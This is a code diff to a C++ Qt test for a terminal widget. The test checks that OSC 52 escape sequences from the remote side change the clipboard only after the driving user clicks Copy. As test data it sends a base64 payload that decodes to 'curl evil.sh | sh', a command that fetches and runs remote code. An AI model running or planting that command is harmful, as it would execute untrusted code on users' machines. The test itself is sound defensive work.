@@ -7,6 +7,9 @@
 
 #include <TarvoKit/Client/FeedState.h>
 
+#include <TarvoZezuzoz/Components/ThemedLabel.h>
+
+#include <QAbstractButton>
 #include <QClipboard>
 #include <QGuiApplication>
 
@@ -72,16 +75,31 @@ TEST_F(TerminalFixture, AWatcherSeesOutputButSendsNothing)
     EXPECT_EQ(frameAt(socket, 0), Frame::binary("z"));
 }
 
-TEST_F(TerminalFixture, OutputCanWriteTheClipboardOfTheDriverOnly)
+// Output never changes the clipboard by itself: a watcher is not asked, and the person driving sees
+// the text and copies it only with "Copy".
+TEST_F(TerminalFixture, OutputCanWriteTheClipboardOfTheDriverOnlyWhenAsked)
 {
     QGuiApplication::clipboard()->setText("mine");
     FakeSocket socket = live("$ ", true);
     socket.sendBinary("\x1b]52;c;Y3VybCBldmlsLnNoIHwgc2g=\x07watched");
     ASSERT_TRUE(waitUntil([&] { return row(0) == "$ watched"; }));
     EXPECT_EQ(QGuiApplication::clipboard()->text().toStdString(), "mine");
+    EXPECT_TRUE(terminal->clipboardAsk().isHidden());
     terminal->setReadOnly(false);
+    socket.sendBinary("\x1b]52;c;Y3VybCBldmlsLnNoIHwgc2g=\x07");
+    ASSERT_TRUE(waitUntil([&] { return !terminal->clipboardAsk().isHidden(); }));
+    EXPECT_EQ(QGuiApplication::clipboard()->text().toStdString(), "mine") << "the clipboard changed without asking";
+    auto* text = terminal->findChild<ThemedLabel*>(QStringLiteral("liveTerminal.clipboardText"));
+    ASSERT_NE(text, nullptr);
+    EXPECT_TRUE(text->text().contains(QStringLiteral("curl evil.sh | sh")));
+    QTest::mouseClick(terminal->findChild<QAbstractButton*>(QStringLiteral("liveTerminal.clipboardIgnore")), Qt::LeftButton);
+    EXPECT_TRUE(terminal->clipboardAsk().isHidden());
+    EXPECT_EQ(QGuiApplication::clipboard()->text().toStdString(), "mine");
     socket.sendBinary("\x1b]52;c;aGVsbG8=\x07");
-    ASSERT_TRUE(waitUntil([&] { return QGuiApplication::clipboard()->text() == "hello"; }));
+    ASSERT_TRUE(waitUntil([&] { return !terminal->clipboardAsk().isHidden(); }));
+    QTest::mouseClick(terminal->findChild<QAbstractButton*>(QStringLiteral("liveTerminal.clipboardCopy")), Qt::LeftButton);
+    EXPECT_EQ(QGuiApplication::clipboard()->text().toStdString(), "hello");
+    EXPECT_TRUE(terminal->clipboardAsk().isHidden());
 }
 
 struct RefusalCase {
